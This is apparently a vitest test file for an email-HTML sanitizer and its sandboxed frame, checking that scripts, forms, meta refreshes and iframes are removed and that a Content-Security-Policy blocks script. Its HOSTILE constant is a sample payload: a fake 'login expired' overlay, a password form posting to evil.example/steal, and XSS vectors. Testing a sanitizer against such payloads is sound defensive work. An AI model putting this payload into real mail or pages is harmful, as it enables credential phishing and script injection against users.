import { describe, expect, it } from 'vitest';
import { mailFrameDocument, sanitizeMailHtml } from './mail_document';

const HOSTILE = '<style>body{background:red}</style><div style="position:fixed;inset:0">登录已过期</div>'
  + '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>'
  + '<a href="https://evil.example/p" target="_top">点此</a><a href="javascript:alert(1)">x</a><img src=x onerror="alert(2)"><script>alert(3)</script>'
  + '<meta http-equiv="refresh" content="0;url=https://evil.example"><iframe src="https://evil.example"></iframe>';

const LOOK = { fontSize: '13px', color: 'rgb(102, 102, 102)' };
const parse = (html: string) => new DOMParser().parseFromString(html, 'text/html');

describe('a mail body inside its frame', () => {
  it('keeps its styles, layers, pictures and links, and loses scripts, form controls and whatever loads a page', () => {
    const doc = parse(`<body>${sanitizeMailHtml(HOSTILE)}</body>`);
    expect({
      kept: ['style', 'div[style*="fixed"]', 'a[href="https://evil.example/p"]', 'img'].filter((s) => doc.querySelector(s) === null),
      gone: ['form', 'input', 'button', 'script', 'meta', 'iframe', '[onerror]', 'a[href^="javascript"]', '[target]'].filter((s) => doc.querySelector(s) !== null),
    }).toEqual({ kept: [], gone: [] });
  });

  it('admits no script but the measuring one, and sends every link to a window the sandbox refuses', () => {
    const shown = parse(mailFrameDocument(HOSTILE, LOOK));
    const measuring = parse(mailFrameDocument(HOSTILE, LOOK, 'n0nce'));
    const policy = (d: Document) => d.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '';
    expect([policy(shown), shown.querySelectorAll('script').length, shown.querySelector('base')?.getAttribute('target')])
      .toEqual([expect.stringContaining("script-src 'none'"), 0, '_blank']);
    expect([policy(measuring), [...measuring.querySelectorAll('script')].map((s) => s.getAttribute('nonce'))])
      .toEqual([expect.stringContaining("script-src 'nonce-n0nce'"), ['n0nce']]);
    // the body cannot close the head early and bring a policy of its own
    expect(shown.querySelectorAll('meta[http-equiv]').length).toBe(1);
  });
});
